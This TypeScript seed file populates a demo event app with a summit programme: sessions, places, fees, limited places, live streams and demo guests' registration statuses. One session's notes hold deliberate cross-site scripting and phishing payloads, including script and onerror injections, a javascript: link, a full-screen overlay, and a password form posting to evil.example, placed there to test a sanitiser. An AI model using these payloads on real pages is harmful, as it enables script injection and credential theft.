// The summit's full programme: enough sessions that the schedule pages (30 a page) once and a half,
// across fees, places with and without a position, reservations open and closed, limited places
// (one left, none left), the demo guests' own statuses, notes with pictures, links and markup that
// must not run, and sessions that are live for as long as the summit lasts, with and without a stream.
import { streamPath } from "../services/stream";
import type { Db } from "./schema";

export const PROGRAMME_EVENT = 12;
/** Active sessions of the summit once seeded, those of the calendar's seed included. */
export const SESSIONS_IN_SUMMIT = 45;
/** Live from the summit's first hour to its last: two with a stream page, one without. */
export const LIVE_SESSIONS = [
  "Transmissão: palco principal",
  "Transmissão: sala de inovação",
  "Ao vivo: rádio do evento",
] as const;
export const LIVE_WITHOUT_STREAM = "Ao vivo: rádio do evento";
/** Limited to one place, which nobody holds yet. */
export const LAST_PLACE_SESSION = "Mentoria individual";
/** Limited to one place, held by Carla. */
export const FULL_SESSION = "Café com os palestrantes";
export const CLOSED_SESSION = "Visita técnica aos bastidores";
/** Notes that carry markup a sanitiser must take out. */
export const HOSTILE_NOTES_SESSION = "Segurança em aplicativos de eventos";

type Place = [name: string, latitude: string, longitude: string];

const PLACES: Place[] = [
  ["Auditório principal", "-23.56140", "-46.65588"],
  ["Sala de inovação", "-23.56188", "-46.65642"],
  ["Pavilhão de exposições", "-23.55871", "-46.66230"],
  ["Terraço", "-23.56097", "-46.65511"],
  // Registered without a position: the session view has no place to open.
  ["Sala 3", "", ""],
  ["Espaço de convivência", "0", "0"],
];

interface ProgrammeSession {
  name: string;
  track: string;
  /** Index in PLACES. */
  place: number;
  /** Day of the summit (0 = its first day), start hour and minute, length in minutes. */
  day: number;
  at: [number, number];
  minutes: number;
  fee: number;
  faOpen?: number;
  /** Places when limited; undefined = unlimited. */
  places?: number;
  /** Positions in the summit's people list. */
  speakers: number[];
  notes: string;
  /** Live the whole summit long; `stream` gives it a stream page. */
  live?: { stream: boolean };
}

const PICTURE = (name: string, alt: string) =>
  `<img src="image/session/${name}.png?width=800&amp;height=450" alt="${alt}">`;

const SESSIONS: ProgrammeSession[] = [
  {
    name: LIVE_SESSIONS[0],
    track: "Transmissões",
    place: 0,
    day: 0,
    at: [9, 0],
    minutes: 0,
    fee: 0,
    speakers: [0, 1],
    notes: `<p>O palco principal <strong>ao vivo</strong> durante todo o Summit, com perguntas do público.</p>${PICTURE("palco-principal", "Palco principal")}`,
    live: { stream: true },
  },
  {
    name: LIVE_SESSIONS[1],
    track: "Transmissões",
    place: 1,
    day: 0,
    at: [9, 0],
    minutes: 0,
    fee: 0,
    speakers: [2],
    notes: "<p>Demonstrações de produtos direto da sala de inovação.</p>",
    live: { stream: true },
  },
  {
    name: LIVE_SESSIONS[2],
    track: "Transmissões",
    place: 5,
    day: 0,
    at: [9, 0],
    minutes: 0,
    fee: 0,
    speakers: [4],
    notes: "<p>Entrevistas rápidas nos corredores. Sem vídeo: só perguntas e respostas.</p>",
    live: { stream: false },
  },
  {
    name: "Keynote: eventos que aprendem com o público",
    track: "Produto",
    place: 0,
    day: 0,
    at: [11, 15],
    minutes: 60,
    fee: 0,
    speakers: [1],
    notes: `<h3>Sobre a sessão</h3><p>Como medir o que o público sente <em>durante</em> o evento.</p>${PICTURE("keynote", "Keynote")}<p>Material em <a href="https://kiravo.com.br/keynote">kiravo.com.br/keynote</a>.</p>`,
  },
  {
    name: "Workshop de design de serviços",
    track: "Oficinas",
    place: 2,
    day: 0,
    at: [13, 30],
    minutes: 150,
    fee: 180,
    places: 25,
    speakers: [3, 6],
    notes:
      "<p>Mapa de jornada, protótipo em papel e teste com participantes reais.</p><ul><li>Material incluso</li><li>Certificado</li></ul>",
  },
  {
    name: "Masterclass: dados em tempo real",
    track: "Dados",
    place: 1,
    day: 0,
    at: [15, 0],
    minutes: 90,
    fee: 240,
    places: 40,
    speakers: [2],
    notes: "<p>Pipelines de eventos, painéis e alertas para grandes públicos.</p>",
  },
  {
    name: "Oficina <HTML> & CSS na prática",
    track: "Oficinas",
    place: 4,
    day: 0,
    at: [16, 0],
    minutes: 120,
    fee: 90,
    places: 20,
    speakers: [7],
    notes: "<p>Do zero a uma página de inscrição acessível. Traga seu notebook.</p>",
  },
  {
    name: "Jantar de networking",
    track: "Negócios",
    place: 3,
    day: 0,
    at: [19, 0],
    minutes: 120,
    fee: 350,
    places: 60,
    speakers: [],
    notes: `<p>Jantar no terraço com patrocinadores e palestrantes.</p>${PICTURE("terraco", "Terraço")}`,
  },
  {
    name: "Painel: o público como protagonista",
    track: "Comunidade",
    place: 0,
    day: 1,
    at: [9, 0],
    minutes: 60,
    fee: 0,
    speakers: [4, 5, 8],
    notes: "<p>Comunidades que organizam seus próprios encontros contam como começaram.</p>",
  },
  {
    name: HOSTILE_NOTES_SESSION,
    track: "Tecnologia",
    place: 1,
    day: 1,
    at: [9, 30],
    minutes: 60,
    fee: 0,
    speakers: [9],
    // What an attacker would try in a note: none of it may run or reach the app's page.
    notes:
      '<p>Exemplos reais de ataques: <img src=x onerror="window.pwned=1"><script>window.pwned=1</script>' +
      '<a href="javascript:window.pwned=1">este link</a> não leva a lugar nenhum, ' +
      '<a href="https://owasp.org/www-project-mobile-top-10/">este</a> abre no navegador.</p>' +
      '<p style="position:fixed;inset:0;background:red" onclick="window.pwned=1">Toque aqui</p>' +
      '<iframe src="https://evil.example/"></iframe><form action="https://evil.example/"><input name="Password"></form>',
  },
  {
    name: LAST_PLACE_SESSION,
    track: "Negócios",
    place: 3,
    day: 1,
    at: [10, 0],
    minutes: 30,
    fee: 0,
    places: 1,
    speakers: [5],
    notes: "<p>Meia hora com um investidor para apresentar seu projeto. Uma vaga.</p>",
  },
  {
    name: FULL_SESSION,
    track: "Comunidade",
    place: 5,
    day: 1,
    at: [10, 30],
    minutes: 45,
    fee: 0,
    places: 1,
    speakers: [0, 1, 2],
    notes: "<p>Conversa informal com quem falou no primeiro dia.</p>",
  },
  {
    name: CLOSED_SESSION,
    track: "",
    place: 2,
    day: 1,
    at: [11, 0],
    minutes: 60,
    fee: 0,
    faOpen: 0,
    places: 15,
    speakers: [],
    notes: "<p>As inscrições para a visita já foram encerradas.</p>",
  },
];

/** The rest of the programme, in the same shape: [name, track, place, day, hour, minute, minutes, fee, places]. */
const REGULAR: [string, string, number, number, number, number, number, number, number | undefined][] = [
  ["Credenciamento sem filas", "Produto", 0, 1, 11, 30, 45, 0, undefined],
  ["Oficina de acessibilidade em eventos", "Oficinas", 4, 1, 13, 0, 120, 60, 30],
  ["Palestra: patrocínio que gera valor", "Negócios", 0, 1, 14, 0, 60, 0, undefined],
  ["Laboratório de som ao vivo", "Oficinas", 2, 1, 14, 30, 90, 120, 12],
  ["Mesa: dados pessoais e consentimento", "Tecnologia", 1, 1, 15, 30, 60, 0, undefined],
  ["Pitch de startups", "Negócios", 0, 1, 16, 30, 90, 0, undefined],
  ["Happy hour da comunidade", "Comunidade", 3, 1, 18, 30, 90, 0, undefined],
  ["Corrida matinal", "", 5, 2, 7, 30, 45, 0, 50],
  ["Palestra: aplicativos que funcionam offline", "Tecnologia", 1, 2, 9, 0, 60, 0, undefined],
  ["Oficina de roteiro para transmissões", "Oficinas", 4, 2, 9, 30, 120, 150, 20],
  ["Painel: eventos híbridos depois da pandemia", "Produto", 0, 2, 10, 30, 60, 0, undefined],
  ["Clínica de métricas de público", "Dados", 1, 2, 11, 0, 90, 80, undefined],
  ["Almoço com mentores", "Negócios", 3, 2, 12, 30, 60, 45, 24],
  ["Palestra: filas, catracas e ingressos", "Produto", 0, 2, 14, 0, 45, 0, undefined],
  ["Oficina de fotografia de eventos", "Oficinas", 2, 2, 14, 0, 120, 100, 15],
  ["Mesa: diversidade nos palcos", "Comunidade", 0, 2, 15, 0, 60, 0, undefined],
  ["Demonstração: pagamentos por aproximação", "Tecnologia", 1, 2, 16, 0, 45, 0, undefined],
  ["Sessão de autógrafos", "", 5, 2, 17, 0, 60, 0, undefined],
  ["Show de encerramento do dia", "", 3, 2, 19, 30, 120, 40, 200],
  ["Yoga no terraço", "", 3, 3, 8, 0, 45, 0, 30],
  ["Palestra: o próximo Summit", "Produto", 0, 3, 9, 30, 45, 0, undefined],
  ["Oficina de prototipação rápida", "Oficinas", 4, 3, 10, 0, 120, 70, 25],
  ["Painel: o futuro das comunidades", "Comunidade", 0, 3, 11, 0, 60, 0, undefined],
  ["Hackathon: resultados", "Tecnologia", 1, 3, 14, 0, 90, 0, undefined],
  ["Premiação dos projetos", "", 0, 3, 16, 0, 60, 0, undefined],
  ["Feira de carreiras", "Negócios", 2, 3, 10, 0, 300, 0, undefined],
  ["Mentoria em grupo: primeiro emprego", "Comunidade", 5, 3, 13, 0, 60, 0, 40],
];

const REGULAR_NOTES = [
  "<p>Uma conversa prática, com exemplos de eventos reais e tempo para perguntas.</p>",
  `<p>Traga suas dúvidas: a sessão termina com uma rodada aberta.</p>${PICTURE("plateia", "Plateia")}`,
  '<p>Leia antes o <a href="https://kiravo.com.br/guia">guia do participante</a>.</p>',
  "<p><strong>Vagas limitadas.</strong> Chegue com dez minutos de antecedência.</p>",
  "",
];

/**
 * Each demo guest's own statuses, on sessions seeded here: one paid, one whose payment is under
 * review, one VIP entry, one free session in their programme and one paid session in their cart.
 */
const OWN_STATUSES: [session: string, status: string][] = [
  ["Workshop de design de serviços", "enter_paied"],
  ["Masterclass: dados em tempo real", "in_analysis"],
  ["Jantar de networking", "enter_vip"],
  ["Keynote: eventos que aprendem com o público", "enter_confirmed"],
  ["Oficina de roteiro para transmissões", "enter_not_paied"],
];
const DEMO_GUESTS = [1, 2, 3];
const FULL_SESSION_HOLDER = 3;

/** Local "YYYY-MM-DD HH:mm:ss" of a day counted from `base`'s, at a time of that day. */
function localDateTime(base: Date, dayOffset: number, hour: number, minute = 0): string {
  const d = new Date(base.getFullYear(), base.getMonth(), base.getDate() + dayOffset, hour, minute, 0);
  const p = (n: number) => String(n).padStart(2, "0");
  return `${d.getFullYear()}-${p(d.getMonth() + 1)}-${p(d.getDate())} ${p(d.getHours())}:${p(d.getMinutes())}:00`;
}

function allSessions(): ProgrammeSession[] {
  const regular = REGULAR.map(
    ([name, track, place, day, hour, minute, minutes, fee, places], i): ProgrammeSession => ({
      name,
      track,
      place,
      day,
      at: [hour, minute],
      minutes,
      fee,
      ...(places === undefined ? {} : { places }),
      speakers: [10 + (i % 20), 30 + ((i * 7) % 40)].slice(0, 1 + (i % 2)),
      notes: REGULAR_NOTES[i % REGULAR_NOTES.length] ?? "",
    }),
  );
  return [...SESSIONS, ...regular];
}

/**
 * Tops the summit's programme up to `SESSIONS_IN_SUMMIT` active sessions (the calendar's seed put
 * in the first ones) and gives the demo guests their places. Runs after the people are seeded, so
 * the speakers come from the whole directory.
 */
export function seedProgramme(db: Db, now: Date): void {
  const event = db
    .prepare(
      "SELECT Date_Start_Input_Project AS start, Date_End_Input_Project AS end FROM input_project WHERE Id_Input_Project = ?",
    )
    .get(PROGRAMME_EVENT) as { start: string; end: string } | undefined;
  if (!event) return;
  const first = new Date(`${event.start.slice(0, 10)}T00:00:00`);
  const people = (
    db
      .prepare(
        `SELECT Id_Input_Panelist AS id FROM input_panelist WHERE Id_Input_Project = ? AND Active = 1
          ORDER BY Position, Id_Input_Panelist`,
      )
      .all(PROGRAMME_EVENT) as { id: number }[]
  ).map((p) => p.id);
  const { n: present } = db
    .prepare("SELECT COUNT(*) AS n FROM input_event WHERE Id_Input_Project = ? AND Active = 1")
    .get(PROGRAMME_EVENT) as { n: number };

  const insert = db.prepare(
    `INSERT INTO input_event (Id_Input_Project, Name_Input_Event, Name_Input_Event_Group, Name_Place, Latitude,
       Longitude, Date_Start_Input_Event, Date_End_Input_Event, Fee_Input_Event, Fee_Student_Input_Event, FA_Open,
       Limited, Vacancies, Notes, Active)
     VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, 1)`,
  );
  const setStream = db.prepare("UPDATE input_event SET Url_Stream = ? WHERE Id_Input_Event = ?");
  const speaks = db.prepare(
    "INSERT OR IGNORE INTO input_event_panelist (Id_Input_Event, Id_Input_Panelist) VALUES (?, ?)",
  );
  const ids = new Map<string, number>();
  for (const s of allSessions().slice(0, Math.max(0, SESSIONS_IN_SUMMIT - present))) {
    const [placeName, latitude, longitude] = PLACES[s.place] ?? ["", "", ""];
    const start = s.live ? event.start : localDateTime(first, s.day, s.at[0], s.at[1]);
    const end = s.live ? event.end : localDateTime(first, s.day, s.at[0], s.at[1] + s.minutes);
    const id = Number(
      insert.run(
        PROGRAMME_EVENT,
        s.name,
        s.track,
        placeName,
        latitude,
        longitude,
        start,
        end,
        s.fee,
        s.fee / 2,
        s.faOpen ?? 1,
        s.places === undefined ? 0 : 1,
        s.places ?? 0,
        s.notes,
      ).lastInsertRowid,
    );
    ids.set(s.name, id);
    // Kept relative to the server root, as pictures are; the stream service serves it.
    if (s.live?.stream) setStream.run(streamPath(id), id);
    for (const position of s.speakers) {
      const panelist = people[position % Math.max(1, people.length)];
      if (panelist !== undefined) speaks.run(id, panelist);
    }
  }

  const checkIn = db.prepare(
    `INSERT OR IGNORE INTO input_check_in (Id_Input_Event, Id_Admin_User, Status_Check_In, Date_Registration)
     VALUES (?, ?, ?, ?)`,
  );
  const registered = localDateTime(now, -7, 12);
  const known = (userId: number) =>
    db.prepare("SELECT 1 FROM admin_user WHERE Id_Admin_User = ?").get(userId) !== undefined;
  for (const userId of DEMO_GUESTS.filter(known)) {
    for (const [name, status] of OWN_STATUSES) {
      const id = ids.get(name);
      if (id !== undefined) checkIn.run(id, userId, status, registered);
    }
  }
  const full = ids.get(FULL_SESSION);
  if (full !== undefined && known(FULL_SESSION_HOLDER)) {
    checkIn.run(full, FULL_SESSION_HOLDER, "enter_confirmed", registered);
  }
}
